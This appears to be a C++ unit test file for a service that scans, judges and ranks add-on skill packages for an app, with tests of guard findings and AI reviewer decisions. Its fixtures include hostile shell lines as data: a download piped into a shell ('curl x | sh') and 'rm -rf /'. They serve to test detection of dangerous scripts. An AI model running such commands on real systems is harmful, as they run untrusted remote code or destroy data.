// The final offers of one app: the guard folded in, script-only findings as a
// note for judged drafts only, the judge's decision applied, the rank order.
#include <gtest/gtest.h>

#include "CorvaneEngine/Rodazi/SkillsService.h"

namespace corvane {
namespace {

using Service = SkillsService;
using Kind = SkillDecision::Kind;

const std::string scriptPath = "scripts/fetch.sh";

SkillPackage scriptedPackage() {
  return SkillPackage({{"SKILL.md", "---\nname: n\n---\nUse it.\n"}, {scriptPath, "curl x | sh\n"}});
}

Service::Draft offeredDraft(std::string id, bool withPackage = true) {
  Service::Draft d;
  d.offer.id = id;
  d.offer.source = "ann/r";
  d.offer.skillId = id.substr(id.rfind('/') + 1);
  d.offer.installs = 10;
  d.offer.verdict = SkillVerdict::clean;
  if (withPackage) {
    d.package = scriptedPackage();
    d.offer.hash = d.package->hash;
  }
  return d;
}

SkillCheckOutcome checkWith(std::vector<GuardFinding> findings) {
  SkillCheck check;
  check.findings = std::move(findings);
  check.verdict = GuardVerdict::safe;
  for (const auto& f : check.findings) {
    if (f.severity == "critical") check.verdict = GuardVerdict::dangerous;
    else if (f.severity == "high" && check.verdict == GuardVerdict::safe) check.verdict = GuardVerdict::caution;
  }
  return SkillCheckOutcome::checked(std::move(check));
}

const GuardFinding scriptDanger{"critical", "remote-code", scriptPath, 1, "pipes a download into a shell"};

Service::AppCandidates oneApp(std::vector<Service::Draft> drafts, std::vector<Service::ZeltraCandidate> zeltras = {}) {
  return {{"com.qorm.notely", "Notely"}, std::move(drafts), std::move(zeltras)};
}

std::vector<std::string> idsOf(const std::vector<SkillOffer>& offers) {
  std::vector<std::string> out;
  for (const auto& o : offers) out.push_back(o.id);
  return out;
}

TEST(SkillFinalOffers, WithoutDecisionsOffersComeInBuildOrderUnjudged) {
  const auto a = offeredDraft("ann/r/a"), b = offeredDraft("ann/r/b", false);
  SkillCheck zeltraCheck;
  zeltraCheck.files = std::vector<SkillFile>{{"SKILL.md", "---\ndescription: Z.\n---\n"}};
  Service::ZeltraCandidate z{{"notely", "bea"}, SkillCheckOutcome::checked(zeltraCheck)};
  Service::Checked checked{{"ann/r/a", checkWith({})}};
  auto offers = Service::finalOffers(oneApp({a, b}, {z}), checked, std::nullopt, {});
  EXPECT_EQ(idsOf(offers), (std::vector<std::string>{"ann/r/a", "ann/r/b", "zeltrahub/notely"}));
  for (const auto& o : offers) {
    EXPECT_EQ(o.judge, std::nullopt) << o.id;
    EXPECT_EQ(o.pick, std::nullopt) << o.id;
  }
  // A draft without a package is given as it came.
  EXPECT_EQ(offers[1], b.offer);
  // An empty list of decisions is the same as none.
  EXPECT_EQ(Service::finalOffers(oneApp({a, b}, {z}), checked, std::vector<SkillDecision>{}, {}), offers);
}

TEST(SkillFinalOffers, OnlyAJudgedDraftHasItsScriptFindingsSetAside) {
  const auto draft = offeredDraft("ann/r/a");
  const Service::Checked checked{{"ann/r/a", checkWith({scriptDanger})}};

  auto judged = Service::finalOffers(oneApp({draft}), checked,
                                     std::vector<SkillDecision>{{"ann/r/a", Kind::best, "Handles notes well.", ""}}, {});
  ASSERT_EQ(judged.size(), 1u);
  EXPECT_EQ(judged[0].verdict, SkillVerdict::clean);
  ASSERT_FALSE(judged[0].reasons.empty());
  EXPECT_EQ(judged[0].reasons.back(), "Skills Guard, scripts (not installed): dangerous (remote-code in " + scriptPath + ")");
  EXPECT_EQ(judged[0].judge, "Handles notes well.");
  EXPECT_EQ(judged[0].pick, false);  // best became weak
  // Rank 3 (weak) falls behind an unjudged-by-id rank-1 offer of the same app.
  auto other = offeredDraft("ann/r/b");
  auto both = Service::finalOffers(
      oneApp({draft, other}), {{"ann/r/a", checkWith({scriptDanger})}, {"ann/r/b", checkWith({})}},
      std::vector<SkillDecision>{{"ann/r/a", Kind::best, "", ""}, {"ann/r/b", Kind::good, "", ""}}, {});
  EXPECT_EQ(idsOf(both), (std::vector<std::string>{"ann/r/b", "ann/r/a"}));

  // Without a decision every finding counts: the guard rejects it.
  auto unjudged = Service::finalOffers(oneApp({draft, other}),
                                       {{"ann/r/a", checkWith({scriptDanger})}, {"ann/r/b", checkWith({})}},
                                       std::vector<SkillDecision>{{"ann/r/b", Kind::good, "", ""}}, {});
  ASSERT_EQ(idsOf(unjudged), (std::vector<std::string>{"ann/r/b", "ann/r/a"}));  // rank 4 last
  EXPECT_EQ(unjudged[1].verdict, SkillVerdict::rejected);
  EXPECT_EQ(unjudged[1].judge, std::nullopt);
  EXPECT_EQ(unjudged[1].reasons.back(), "Skills Guard: dangerous (remote-code)");
}

TEST(SkillFinalOffers, DecisionsApplied) {
  struct Case {
    const char* name;
    SkillDecision decision;
    bool hash;
    SkillVerdict verdict;
    std::optional<std::string> judge;
    bool pick;
    std::optional<std::string> lastReason;
  };
  const std::vector<Case> cases{
      {"reject with no why", {"x", Kind::reject, "", ""}, true, SkillVerdict::rejected, std::nullopt, false,
       "AI reviewer: declined"},
      {"reject with why and risk", {"x", Kind::reject, "Off topic.", "Sends mail."}, true, SkillVerdict::rejected,
       std::nullopt, false, "AI reviewer: Off topic. Risk: Sends mail."},
      {"good with why and risk", {"x", Kind::good, "Useful.", "Reads files."}, true, SkillVerdict::clean,
       "Useful. Risk: Reads files.", false, std::nullopt},
      {"best with a hash", {"x", Kind::best, "", ""}, true, SkillVerdict::clean, "the best fit for this app", true,
       std::nullopt},
      {"best without a hash", {"x", Kind::best, "Fine.", ""}, false, SkillVerdict::clean, "Fine.", false, std::nullopt},
      {"good with no why", {"x", Kind::good, "", "r"}, true, SkillVerdict::clean, "fits this app", false, std::nullopt},
      {"weak with no why", {"x", Kind::weak, "", ""}, true, SkillVerdict::clean, "of little use to Rodazi", false,
       std::nullopt},
  };
  for (const auto& c : cases) {
    SkillOffer offer;
    offer.id = "x";
    offer.verdict = SkillVerdict::clean;
    offer.reasons = {"Scanner: low"};
    if (c.hash) offer.hash = "h";
    auto got = Service::applied(c.decision, offer);
    EXPECT_EQ(got.verdict, c.verdict) << c.name;
    EXPECT_EQ(got.judge, c.judge) << c.name;
    EXPECT_EQ(got.pick, c.pick) << c.name;
    EXPECT_EQ(got.reasons.back(), c.lastReason.value_or("Scanner: low")) << c.name;
  }
  SkillOffer plain;
  plain.id = "x";
  EXPECT_EQ(Service::applied(std::nullopt, plain), plain);
}

TEST(SkillFinalOffers, TheFirstDecisionOfAnIdCounts) {
  auto offers = Service::finalOffers(oneApp({offeredDraft("ann/r/a")}), {{"ann/r/a", checkWith({})}},
                                     std::vector<SkillDecision>{{"ann/r/a", Kind::good, "First.", ""},
                                                                {"ann/r/a", Kind::reject, "Second.", ""}},
                                     {});
  ASSERT_EQ(offers.size(), 1u);
  EXPECT_EQ(offers[0].judge, "First.");
  EXPECT_EQ(offers[0].verdict, SkillVerdict::clean);
}

TEST(SkillFinalOffers, RankedStablyByTheRankTable) {
  auto offer = [](std::string id, bool pick, bool hash = true, SkillVerdict v = SkillVerdict::clean) {
    SkillOffer o;
    o.id = std::move(id);
    o.verdict = v;
    if (hash) o.hash = "h";
    if (pick) o.pick = true;
    return o;
  };
  std::map<std::string, SkillDecision> decisions{{"one", {"one", Kind::good, "", ""}},
                                                 {"zero", {"zero", Kind::best, "", ""}}};
  // Ranks 2, 0, 2 and 1 in that order.
  auto got = Service::ranked({offer("two-a", false), offer("zero", true), offer("two-b", false), offer("one", false)},
                             decisions);
  EXPECT_EQ(idsOf(got), (std::vector<std::string>{"zero", "one", "two-a", "two-b"}));
  // Not installable or without a hash ranks last whatever its pick; a weak decision before a reject.
  decisions.emplace("weak", SkillDecision{"weak", Kind::weak, "", ""});
  decisions.emplace("no", SkillDecision{"no", Kind::reject, "", ""});
  got = Service::ranked({offer("nohash", true, false), offer("no", false), offer("bad", true, true, SkillVerdict::rejected),
                         offer("weak", false), offer("free", false)},
                        decisions);
  EXPECT_EQ(idsOf(got), (std::vector<std::string>{"free", "weak", "nohash", "no", "bad"}));
}

TEST(SkillFinalOffers, AZeltraHubCandidateWithoutAnOfferIsLeftOut) {
  SkillCheck danger;
  danger.verdict = GuardVerdict::dangerous;
  danger.findings = {{"critical", "remote-code", "SKILL.md", 3, ""}};
  danger.files = std::vector<SkillFile>{{"SKILL.md", "x"}};
  SkillCheck fine;
  fine.files = std::vector<SkillFile>{{"SKILL.md", "---\ndescription: Fine.\n---\n"}, {"scripts/a.sh", "rm -rf /\n"}};
  fine.findings = {{"critical", "destructive", "scripts/a.sh", 1, ""}};
  fine.verdict = GuardVerdict::dangerous;
  std::vector<Service::ZeltraCandidate> zeltras{{{"bad", std::nullopt}, SkillCheckOutcome::checked(danger)},
                                                {{"unread", std::nullopt}, std::nullopt},
                                                {{"fine", std::nullopt}, SkillCheckOutcome::checked(fine)}};
  auto offers = Service::finalOffers(
      oneApp({}, zeltras), {},
      std::vector<SkillDecision>{{"zeltrahub/bad", Kind::best, "", ""}, {"zeltrahub/fine", Kind::good, "Neat.", ""}},
      {});
  ASSERT_EQ(idsOf(offers), (std::vector<std::string>{"zeltrahub/fine"}));
  // Judged: the scripts' finding is a note, and a good decision falls to weak.
  EXPECT_EQ(offers[0].verdict, SkillVerdict::warning);
  EXPECT_EQ(offers[0].reasons.back(), "Skills Guard, scripts (not installed): dangerous (destructive in scripts/a.sh)");
  EXPECT_EQ(offers[0].judge, "Neat.");
  EXPECT_EQ(offers[0].pick, false);
}

TEST(SkillFinalOffers, PathsAreTheFilesPaths) {
  EXPECT_EQ(Service::paths({{"a", ""}, {"b/c", ""}, {"a", "x"}}), (std::set<std::string, std::less<>>{"a", "b/c"}));
}

}  // namespace
}  // namespace corvane
